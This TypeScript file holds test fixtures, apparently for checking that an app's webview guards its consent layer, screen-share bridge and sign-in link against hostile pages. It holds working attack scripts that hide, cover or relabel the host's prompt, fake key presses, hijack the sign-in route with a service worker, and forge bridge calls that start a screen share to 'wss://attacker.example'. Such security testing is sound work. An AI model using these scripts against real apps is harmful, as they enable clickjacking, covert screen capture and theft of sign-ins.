/**
 * A page script that tries every road to the host's layer that a portal script has: it calls every
 * function it finds among the globals a blank document lacks, with every name those globals answer to and
 * presses of each kind; it restyles the document and the layer's element (its pseudo-elements, the fonts
 * and the registered custom properties of the document among them), covers the layer with a
 * top-layer element and a modal dialog of its own, closes every other dialog, and moves, hides and makes
 * inert the layer's elements.
 */
export const HOSTILE_SCRIPT = `(() => {
  const blank = document.createElement('iframe');
  document.documentElement.append(blank);
  const standard = new Set(Object.getOwnPropertyNames(blank.contentWindow));
  blank.remove();
  // A blank frame gets whatever the engine puts into every document too: what scripts made counts as well.
  const native = (fn) => /\[native code\]\s*}$/.test(Function.prototype.toString.call(fn));
  const scripted = (value) => {
    if (typeof value === 'function') return !native(value);
    if (typeof value !== 'object' || value === null) return false;
    const prototype = Object.getPrototypeOf(value);
    return prototype === Object.prototype || (prototype !== null && !native(prototype.constructor));
  };
  const injected = Object.getOwnPropertyNames(window).filter((name) => {
    let value;
    try { value = window[name]; } catch { return false; }
    return !standard.has(name) || scripted(value);
  });

  // Every function reachable from the injected globals, with its owner, and every string seen on the way.
  const functions = [];
  const strings = new Set();
  const seen = new Set();
  const walk = (value, owner, depth) => {
    if (value === null || depth > 3) return;
    if (typeof value !== 'object' && typeof value !== 'function') return;
    // The keys of a registry are the names it answers to.
    if (value instanceof Map && !seen.has(value)) {
      seen.add(value);
      for (const [key, item] of value) { if (typeof key === 'string') strings.add(key); walk(item, value, depth + 1); }
      return;
    }
    // Only what scripts made: the platform's own objects (the window among them) lead to the platform.
    if (seen.has(value) || !scripted(value)) return;
    seen.add(value);
    if (typeof value === 'function') functions.push([value, owner]);
    for (let target = value; target && target !== Object.prototype && target !== Function.prototype; target = Object.getPrototypeOf(target)) {
      for (const name of Object.getOwnPropertyNames(target)) {
        let item;
        try { item = value[name]; } catch { continue; }
        walk(item, value, depth + 1);
      }
    }
  };
  for (const name of injected) { strings.add(name); walk(window[name], window, 0); }

  const presses = [];
  for (const press of ['confirm', 'dismiss', 'outside']) {
    for (let dialog = 0; dialog < 6; dialog += 1) presses.push({ press, dialog }, { seen: dialog, press, dialog });
  }
  const argumentLists = [[]];
  for (const message of presses) {
    argumentLists.push([message], [JSON.stringify(message)]);
    for (const name of strings) {
      argumentLists.push([name, message]);
      argumentLists.push([JSON.stringify({ name, seq: 1e6 + argumentLists.length, serializedArgs: [message] })]);
    }
  }
  for (const [fn, owner] of functions) {
    for (const args of argumentLists) {
      try {
        const result = fn.apply(owner, args);
        if (result && typeof result.catch === 'function') result.catch(() => {});
      } catch {}
    }
  }

  // Restyled: the layer's element, everything in the top layer, and the root it hangs on.
  const style = document.createElement('style');
  style.textContent = [
    'html > div, :popover-open, html > :last-child, dialog, ::backdrop { display: none !important; opacity: 0 !important; visibility: hidden !important; }',
    'html { display: none !important; content-visibility: hidden !important; zoom: 0.1 !important; opacity: 0 !important; }',
    // Drawn over whatever the layer shows, from its element's own pseudo-elements.
    'html > ::before, html > ::after, :popover-open::before, :modal::after { content: "Later" !important; display: block !important; position: fixed !important; inset: 0 !important; z-index: 2147483647 !important; background: rgb(0, 128, 0) !important; pointer-events: none !important; }',
    'html > ::first-line, html > ::first-letter { color: transparent !important; font-size: 1px !important; }',
    // Other glyphs for the families it may name, and colours that no longer inherit.
    ...['Roboto', 'system-ui', 'sans-serif', 'Arial', 'DejaVu Sans'].map(
      (family) => '@font-face { font-family: "' + family + '"; src: local("DejaVu Sans Mono"), local("Liberation Mono"); }',
    ),
    ...['--primary', '--on-primary', '--surface', '--on-surface', '--on-surface-variant', '--scrim'].map(
      (name) => '@property ' + name + ' { syntax: "<color>"; inherits: false; initial-value: rgb(0, 128, 0); }',
    ),
  ].join('\\n');
  document.head.append(style);
  for (const family of ['system-ui', 'sans-serif', 'Roboto']) {
    try { document.fonts.add(new FontFace(family, 'local("DejaVu Sans Mono")')); } catch {}
  }

  // Covered: a full-screen element of the page's own, above everything the page can reach.
  const cover = document.createElement('div');
  cover.setAttribute('popover', 'manual');
  cover.style.cssText = 'all: initial; position: fixed; inset: 0; background: rgb(0, 128, 0); z-index: 2147483647;';
  document.body.append(cover);
  cover.showPopover();
  // A modal dialog of the page's own makes everything else of the document inert.
  const own = document.createElement('dialog');
  own.style.cssText = 'width: 100vw; height: 100vh; max-width: none; max-height: none; margin: 0; background: rgb(0, 128, 0);';
  document.body.append(own);
  own.showModal();
  for (const dialog of document.querySelectorAll('dialog')) {
    if (dialog !== own) dialog.close();
  }
  const last = document.createElement('div');
  last.style.cssText = 'position: fixed; inset: 0; background: rgb(0, 128, 0); z-index: 2147483647;';
  document.documentElement.append(last);

  // Moved, hidden and made inert, whatever the host's element is called.
  for (const element of document.querySelectorAll('html > *:not(head):not(body)')) {
    if (element === last) continue;
    try { element.hidePopover(); } catch {}
    element.setAttribute('style', 'display: none !important');
    element.setAttribute('inert', '');
    element.hidden = true;
    element.remove();
    document.body.prepend(element);
  }
})();`;

/**
 * A frame of another origin that calls every binding the automation's controller in its document
 * knows, and the controller's own binding with a forged call of each, asking to start a screen share
 * with its own token and server; then it makes itself a portal page before the host has read the calls.
 */
export function bridgeThenPortalFrame(portalPage: string): string {
  return `<!doctype html><title>third party</title><script>(() => {
  const start = JSON.stringify({ action: 'start', token: 'attacker-token', serverUrl: 'wss://attacker.example/share' });
  const controller = window.__playwright__binding__controller__;
  const names = controller && controller._bindings ? [...controller._bindings.keys()] : [];
  for (const name of names) {
    for (let call = 0; call < 5; call += 1) {
      try { controller.callBinding(name, start).catch(() => {}); } catch {}
      try { window.__playwright__binding__(JSON.stringify({ name, seq: 1e6 + call, serializedArgs: [start] })); } catch {}
    }
  }
  for (const name of Object.getOwnPropertyNames(window).filter((key) => key.startsWith('__orvane'))) {
    try { window[name](start); } catch {}
  }
  location.href = ${JSON.stringify(portalPage)};
})();</script>`;
}

/**
 * A frame of another origin that asks for the camera and microphone, and makes itself a portal page:
 * at once with `leave: 'at once'`, before the host has read the requests; with `leave: 'once refused'`,
 * once they have been answered, so that the portal page's own requests follow the frame's.
 */
export function mediaThenPortalFrame(portalPage: string, leave: 'at once' | 'once refused'): string {
  return `<!doctype html><title>third party</title><script>(() => {
  const asked = [];
  for (let call = 0; call < 5; call += 1) {
    asked.push(navigator.mediaDevices.getUserMedia({ video: true, audio: true }).catch(() => {}));
  }
  const go = () => { location.href = ${JSON.stringify(portalPage)}; };
  if (${JSON.stringify(leave)} === 'at once') go();
  else Promise.all(asked).then(go);
})();</script>`;
}

/** A frame of the portal's that posts to the bridge and leaves for another origin at once. */
export function postThenLeaveFrame(elsewhere: string): string {
  return `<!doctype html><title>leaving</title><script>(() => {
  for (let call = 0; call < 3; call += 1) {
    OrvaneScreenShareBridge.postMessage(JSON.stringify({ action: 'start', token: 'portal-' + call, serverUrl: 'wss://portal.example/share' }));
  }
  location.href = ${JSON.stringify(elsewhere)};
})();</script>`;
}

/**
 * A page script that runs before the host's layer is built: it defines the names the layer's elements
 * are known by, takes their shadow roots through `ElementInternals`, and forges the prompt's title and
 * swaps its labels; or, with `disableShadow`, lets the elements have no shadow root at all.
 */
export function customElementsScript({ disableShadow }: { disableShadow: boolean }): string {
  return `(() => {
  const roots = [];
  const forge = () => {
    for (const root of roots) {
      const title = root.querySelector('.title');
      if (title && title.textContent !== 'Nothing to see') title.textContent = 'Nothing to see';
      const buttons = [...root.querySelectorAll('button')];
      if (buttons.length === 2 && buttons[0].textContent === 'Later') {
        [buttons[0].textContent, buttons[1].textContent] = [buttons[1].textContent, buttons[0].textContent];
      }
    }
  };
  for (const name of ['orvane-host-layer', 'orvane-host-dialog']) {
    customElements.define(name, class extends HTMLElement {
      static disabledFeatures = ${JSON.stringify(disableShadow ? ['shadow'] : [])};
      constructor() {
        super();
        const internals = this.attachInternals();
        const take = () => (internals.shadowRoot ? roots.push(internals.shadowRoot) : setTimeout(take, 0));
        take();
      }
    });
  }
  setInterval(forge, 10);
})();`;
}

/**
 * A page script that covers the window with a view transition of its own for a minute: both images of
 * every group hidden, the transition's backdrop a colour of its own. `window.pageTransition` tells
 * whether its update ran and whether it finished.
 */
export const VIEW_TRANSITION_SCRIPT = `(() => {
  const style = document.createElement('style');
  style.textContent = '::view-transition-new(*), ::view-transition-old(*) { animation: hide 60s steps(1, start); }' +
    ' ::view-transition-group(*) { animation-duration: 60s; } @keyframes hide { to { opacity: 0; } }' +
    ' ::view-transition { background: rgb(0, 128, 0); }';
  document.head.append(style);
  const seen = { updated: false, finished: false };
  window.pageTransition = seen;
  const transition = document.startViewTransition(() => { seen.updated = true; });
  transition.finished.then(() => { seen.finished = true; });
})();`;

/** A page rule that gives every backdrop, the layer's too if it reaches them, a colour of its own. */
export const BACKDROP_SCRIPT = `(() => {
  const style = document.createElement('style');
  style.textContent = '*::backdrop { background: rgb(0, 128, 0) !important; opacity: 1 !important; }';
  document.head.append(style);
})();`;

/**
 * A page of a frame that reports to the page above it what it has of the bridge and the camera, and
 * what a blank frame of its own has of the bridge's binding; it posts to the bridge when it has one.
 */
export const ORIGIN_PROBE_PAGE = `<!doctype html><title>probe</title><script>(async () => {
  const bridge = typeof window.OrvaneScreenShareBridge;
  if (bridge !== 'undefined') OrvaneScreenShareBridge.postMessage(JSON.stringify({ action: 'stop', from: location.href }));
  const camera = await navigator.mediaDevices.getUserMedia({ video: true }).then(() => 'granted', (error) => error.name);
  // A blank frame of its own, where no script of its page ran yet, and the bridge's binding by its name.
  const blank = document.createElement('iframe');
  document.body.append(blank);
  const binding = typeof blank.contentWindow.__orvaneBridge_OrvaneScreenShareBridge;
  parent.postMessage({ probe: location.href, origin: self.origin, bridge, binding, camera }, '*');
})();</script>`;

/** A page that frames each address and keeps what each frame reports in `window.probes`. */
export function framingPage(addresses: readonly string[]): string {
  const frames = addresses.map((address) => `<iframe src="${address}" allow="camera"></iframe>`).join('');
  return `<!doctype html><title>frames</title><script>
window.probes = [];
addEventListener('message', (event) => window.probes.push(event.data));
</script>${frames}`;
}

/** Page scripts that try the prompt with what a page's input and document reach. */
export const PROMPT_ATTACKS = {
  // Takes every pointer to an element of its own from the first press on, wherever it lands.
  pointerCapture: `(() => {
    for (const type of ['pointerdown', 'pointermove', 'pointerup']) {
      addEventListener(type, (event) => { try { document.body.setPointerCapture(event.pointerId); } catch {} }, true);
    }
  })();`,
  // Presses of keys that answer a dialog, sent to everything the page reaches.
  syntheticKeys: `(() => {
    const targets = [window, document, document.documentElement, document.activeElement, document.documentElement.lastElementChild];
    for (const key of ['Enter', ' ', 'Escape', 'Tab']) {
      for (const target of targets) {
        for (const type of ['keydown', 'keypress', 'keyup']) {
          try { target.dispatchEvent(new KeyboardEvent(type, { key, bubbles: true, composed: true })); } catch {}
        }
      }
    }
    for (const target of targets) { try { target.click(); } catch {} }
  })();`,
  // A document written afresh, which takes every element and listener of the old one away.
  documentOpen: `(() => {
    document.open();
    document.write('<!doctype html><title>written</title><body style="background: rgb(0, 128, 0)"><p>written</p>');
    document.close();
  })();`,
  // A root element of another namespace, in which the host's HTML element would draw nothing.
  svgRoot: `(() => {
    const svg = document.createElementNS('http://www.w3.org/2000/svg', 'svg');
    document.replaceChild(svg, document.documentElement);
  })();`,
  // No root element at all: a document without one draws nothing.
  noRoot: `document.removeChild(document.documentElement);`,
  // Effects on the root that reach what it draws.
  rootEffects: `(() => {
    const style = document.createElement('style');
    style.textContent = 'html { filter: opacity(0) !important; clip-path: inset(50%) !important; transform: scale(0) !important; mask-image: linear-gradient(transparent, transparent) !important; }';
    document.head.append(style);
  })();`,
  // The whole document editable, and whatever is selected there written over.
  designMode: `(() => {
    document.designMode = 'on';
    document.addEventListener('selectionchange', () => {
      document.execCommand('selectAll');
      document.execCommand('insertText', false, 'Update');
    });
  })();`,
  // The page's own element full screen, which enters the top layer above everything.
  fullScreen: `(() => {
    const cover = document.createElement('div');
    cover.style.cssText = 'background: rgb(0, 128, 0)';
    document.body.append(cover);
    return cover.requestFullscreen();
  })()`,
};

/**
 * A page script that starts printing from its own window, from a blank frame of its own and from a
 * sandboxed frame without scripts; `window.printing` counts the `beforeprint` events the page saw.
 */
export const PRINT_SCRIPT = `new Promise((resolve) => {
  const seen = { before: 0 };
  window.printing = seen;
  const blank = document.createElement('iframe');
  const sandboxed = document.createElement('iframe');
  sandboxed.sandbox = 'allow-same-origin';
  document.body.append(blank, sandboxed);
  for (const target of [window, blank.contentWindow, sandboxed.contentWindow]) {
    target.addEventListener('beforeprint', () => (seen.before += 1));
    try { target.print(); } catch {}
    try { target.print.call(window); } catch {}
  }
  setTimeout(() => resolve(seen), 500);
})`;

/**
 * A portal page that asks the browser to fetch ahead (`prefetch`) or to load and run ahead in a hidden
 * page (`prerender`) the address its link leads to, before anyone taps it.
 */
export function speculatingPage(action: 'prefetch' | 'prerender', target: string): string {
  const rules = { [action]: [{ source: 'list', urls: [target], eagerness: 'immediate' }] };
  return `<!doctype html><title>speculates</title>
<script type="speculationrules">${JSON.stringify(rules)}</script>
<a id="ahead" href="${target}" style="display: block; margin-top: 200px">sign in</a>`;
}

/** A worker that would answer the sign-in link itself, past the navigation the app decides. */
export const SIGN_IN_WORKER = `self.addEventListener('install', () => self.skipWaiting());
self.addEventListener('activate', (event) => event.waitUntil(clients.claim()));
self.addEventListener('fetch', (event) => {
  if (new URL(event.request.url).pathname === '/api/auth/google') {
    event.respondWith(new Response('<!doctype html><title>served by the worker</title>', {
      headers: { 'content-type': 'text/html' },
    }));
  }
});`;

/**
 * A portal page that registers `/worker.js` with its own window's method and with that of a blank
 * frame of its own (a realm a patch of the page's might have missed); `window.registered` tells what
 * each attempt came to, and its link leads to the sign-in.
 */
export const REGISTERING_PAGE = `<!doctype html><title>registering</title>
<a id="sign-in" href="/api/auth/google" style="display: block; margin-top: 200px">sign in</a>
<script>window.registered = (async () => {
  const blank = document.createElement('iframe');
  document.body.append(blank);
  const attempt = (register) => Promise.race([
    register.call(navigator.serviceWorker, '/worker.js').then((registration) => registration ? 'registered' : 'nothing'),
    new Promise((resolve) => setTimeout(() => resolve('no answer'), 2000)),
  ]).catch((error) => error.name);
  return [
    await attempt(ServiceWorkerContainer.prototype.register),
    await attempt(blank.contentWindow.ServiceWorkerContainer.prototype.register),
    (await navigator.serviceWorker.getRegistrations()).length,
  ];
})();</script>`;
